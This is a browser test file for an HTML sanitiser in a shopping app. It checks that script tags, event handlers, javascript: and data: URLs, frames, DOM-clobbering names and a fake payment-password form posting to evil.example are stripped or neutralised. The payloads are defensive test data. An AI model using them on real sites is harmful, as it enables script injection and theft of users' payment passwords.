// The sanitiser of server HTML, judged in Chromium through the article page and the product detail.
import { afterEach, describe, expect, it } from 'vitest'
import type { Locator, Page } from 'playwright-core'
import { appUrl, visit, type Visit } from './harness'

/**
 * Shared by the helpers and the cleanup. Each test has to assign it once, directly or through
 * show; a second show in the same test would leave the first context open.
 */
let v: Visit

afterEach(async () => {
  await v.context.close()
})

/** Every picture of the HTML has loaded or failed, so any handler on it would have run. */
const settled = (page: Page) =>
  page.waitForFunction(() => [...document.querySelectorAll<HTMLImageElement>('.safe-html img')].every((img) => img.complete))

/** Shows one body in the article page; gives the rendered HTML once the marker paragraph is there. */
async function show(body: string): Promise<string> {
  v = await visit()
  // The marker paragraph stands in front of the markup under test, so its appearance tells that
  // the article was rendered whatever became of the rest.
  await v.setDemo({ extra: { article: { title: '安全测试', content: `<p>正文</p>${body}` } } })
  await v.page.goto(appUrl('/pages/member/agreement-article?id=1'))
  await v.page.locator('.safe-html').getByText('正文', { exact: true }).waitFor()
  // Error handlers run only after a picture has failed, so reading the flag earlier could miss
  // one.
  await settled(v.page)
  return v.page.locator('.safe-html').innerHTML()
}

/**
 * Stays undefined unless one of the payloads ran. The frame payload writes to its parent, so it
 * would be seen on the same window.
 */
const pwned = () => v.page.evaluate(() => (window as { __pwned?: number }).__pwned)

/** True when a tap at the middle of the element lands on it, not on something drawn over it. */
const onTop = (target: Locator) =>
  target.evaluate((el) => {
    // Both calls use viewport coordinates, so the element has to be on screen; outside it,
    // elementFromPoint gives null and the result is false.
    const box = el.getBoundingClientRect()
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)
    // `contains` is true for the element itself and for its descendants, so a hit on a button's
    // inner label counts as the button.
    return hit !== null && el.contains(hit)
  })

/**
 * Two parts with different fates: the form's controls are dropped while its prompt stays as text,
 * and the full-screen box stays but loses its positioning.
 */
const FAKE_PAY =
  '<form action="https://evil.example/collect" method="post"><p>请输入支付密码</p><input type="password" name="pwd"><button type="submit">确认支付</button></form>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">支付安全校验</div>'

describe('SafeHtml in the browser', () => {
  // Each row holds a label, the markup, and a selector that must match nothing once the markup is
  // rendered.
  it.each([
    ['a script', '<script>window.__pwned=1</script>', 'script'],
    ['an error handler', '<img src="/missing.png" onerror="window.__pwned=1">', '[onerror]'],
    ['a load handler', '<svg onload="window.__pwned=1"><circle r="1"></circle></svg>', '[onload]'],
    ['a script link', '<a href="javascript:window.__pwned=1">x</a>', 'a[href]'],
    ['a disguised script link', '<a href="java&#9;script:window.__pwned=1">x</a>', 'a[href]'],
    ['a data picture', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', 'img[src]'],
    ['alternative picture sources', '<img src="/a.png" srcset="data:image/png;base64,AAAA 2x">', '[srcset]'],
    ['a frame', '<iframe src="javascript:parent.__pwned=1"></iframe>', 'iframe'],
    ['a form action', '<form action="javascript:window.__pwned=1"><button>x</button></form>', 'form[action]'],
  ])('strips %s', async (_label, body, selector) => {
    await show(body)
    expect(await v.page.locator(`.safe-html ${selector}`).count()).toBe(0)
    // A link or button may survive without its dangerous attribute, so it is tapped to prove that
    // nothing runs. Rows that leave neither skip this, because isVisible is false for a missing
    // element.
    const target = v.page.locator('.safe-html a, .safe-html button').first()
    if (await target.isVisible()) {
      await target.click()
      // Gives whatever the tap may have started time to finish before the flag is read.
      await v.settle()
    }
    expect(await pwned()).toBeUndefined()
  })

  // The fourth value lists texts that must vanish together with their element; it is empty where
  // no text is checked.
  it.each([
    ['a pay-password form posting elsewhere', FAKE_PAY, 'form, input, button, textarea, select', ['确认支付']],
    ['lists and text boxes', '<select><option>选项一</option></select><textarea>备注</textarea>', 'select, option, textarea', ['选项一', '备注']],
    ['a style sheet', '<style>.van-nav-bar { display: none !important }</style>', 'style', []],
    ['an open dialog', '<dialog open>恭喜中奖</dialog>', 'dialog', []],
    ['the client\'s own classes', '<div class="van-overlay">遮罩</div>', '[class]', []],
  ])('drops %s and keeps the header on top', async (_label, body, selector, gone) => {
    await show(body)
    // `:is()` keeps the whole list inside the container. Plain '.safe-html form, input' would also
    // count inputs elsewhere on the page.
    expect(await v.page.locator(`.safe-html :is(${selector})`).count()).toBe(0)
    for (const text of gone) expect(await v.page.locator('.safe-html').getByText(text).count()).toBe(0)
    await expect.poll(() => onTop(v.page.locator('.van-nav-bar__title', { hasText: '安全测试' }))).toBe(true)
  })

  it('keeps a full-screen box in the flow, under the header', async () => {
    await show(FAKE_PAY)
    const box = v.page.locator('.safe-html').getByText('支付安全校验')
    // Of the original style only the background is left: position, inset and z-index are gone, so
    // the box computes to static and auto and cannot cover the header.
    expect(await box.evaluate((el) => [getComputedStyle(el).position, getComputedStyle(el).zIndex, el.getAttribute('style')])).toEqual(['static', 'auto', 'background: #fff'])
    // the form's own text stays, as plain text
    await v.page.locator('.safe-html').getByText('请输入支付密码').waitFor()
    expect(await onTop(v.page.locator('.van-nav-bar__title', { hasText: '安全测试' }))).toBe(true)
  })

  it('gives names that cannot stand in for the shell bridge', async () => {
    await show('<img name="plus" src="/attachment/diy/logo.png"><a id="plus" href="#/pages/member/question">链接</a>')
    // Browsers expose elements with an id, and pictures with a name, as properties of window. Left
    // unchanged, this markup would make window.plus an element, and code probing for the bridge
    // would find it.
    expect(await v.page.evaluate(() => typeof (window as { plus?: unknown }).plus)).toBe('undefined')
    expect(await v.page.locator('.safe-html img').getAttribute('name')).toBe('user-content-plus')
  })

  // The third value is the expected rel; null means the attribute is absent, as for the in-app
  // link.
  it.each([
    ['an outside link', 'https://www.example.com/help', 'noopener noreferrer'],
    ['a protocol-relative link', '//www.example.com/help', 'noopener noreferrer'],
    ['an in-app link', '#/pages/member/question', null],
  ])('keeps %s and marks outside ones', async (_label, href, rel) => {
    await show(`<a href="${href}">链接</a>`)
    const link = v.page.locator('.safe-html a')
    expect(await link.getAttribute('href')).toBe(href)
    expect(await link.getAttribute('rel')).toBe(rel)
  })

  it('keeps the formatting and pictures the server wrote', async () => {
    const html = await show(
      '<h3>标题</h3><p style="color: red">第<b>一</b>条</p>' +
        '<p style="font-size: 20px; text-align: center; font-weight: bold; background-color: rgb(255, 255, 0); position: absolute; top: 0">居中</p>' +
        '<img src="/attachment/diy/logo.png" alt="图" style="width: 120px; transform: scale(3)">' +
        '<table style="width: 100%; border-collapse: collapse"><tr><td style="border: 1px solid #ccc; padding: 4px; z-index: 9">单元</td></tr></table>',
    )
    // These two pieces are compared as exact markup, so allowed tags and styles must come through
    // without being rewritten.
    expect(html).toContain('<h3>标题</h3>')
    expect(html).toContain('<p style="color: red">第<b>一</b>条</p>')
    const centred = v.page.locator('.safe-html').getByText('居中')
    expect(
      await centred.evaluate((el) => {
        // Computed values show what the browser applied: bold reads as 700, and position is static
        // because the absolute placement was dropped.
        const s = getComputedStyle(el)
        return [s.fontSize, s.textAlign, s.fontWeight, s.backgroundColor, s.position]
      }),
    ).toEqual(['20px', 'center', '700', 'rgb(255, 255, 0)', 'static'])
    const picture = v.page.locator('.safe-html img[alt="图"]')
    // The measured width covers transforms too: with scale(3) still in force it would be 360, not
    // 120.
    await expect.poll(() => picture.evaluate((img) => [(img as HTMLImageElement).naturalWidth > 0, img.getBoundingClientRect().width])).toEqual([true, 120])
    expect(await picture.getAttribute('style')).toBe('width: 120px')
    expect(await v.page.locator('.safe-html td').getAttribute('style')).toBe('border: 1px solid #ccc; padding: 4px')
  })

  it('keeps a hostile product description under the buy bar, with its formatting', async () => {
    // Touch has to be switched on for the context, as the tap on the cart button below depends on
    // it.
    v = await visit({ signedIn: true, touch: true })
    await v.setDemo({ extra: { goodsDescription: `<p style="color: rgb(0, 128, 0); font-size: 18px">产地直发</p>${FAKE_PAY}` } })
    await v.page.goto(appUrl('/pages/store/goodsDetail?id=1001'))
    const description = v.page.locator('.safe-html').getByText('产地直发')
    await description.waitFor()
    expect(await description.evaluate((el) => [getComputedStyle(el).color, getComputedStyle(el).fontSize])).toEqual(['rgb(0, 128, 0)', '18px'])
    expect(await v.page.locator('.safe-html :is(form, input, button)').count()).toBe(0)
    const addToCart = v.page.locator('.goods-detail__bar').getByRole('button', { name: '加入购物车' })
    // scrolled to the description, the would-be cover is on screen under the bar
    await v.page.locator('.safe-html').getByText('支付安全校验').scrollIntoViewIfNeeded()
    await expect.poll(() => onTop(addToCart)).toBe(true)
    await addToCart.tap()
    // One cart call proves the tap reached the real button and not the box that tried to cover it.
    await expect.poll(async () => (await v.calls('oto/store/goods/cart')).length).toBe(1)
  })
})
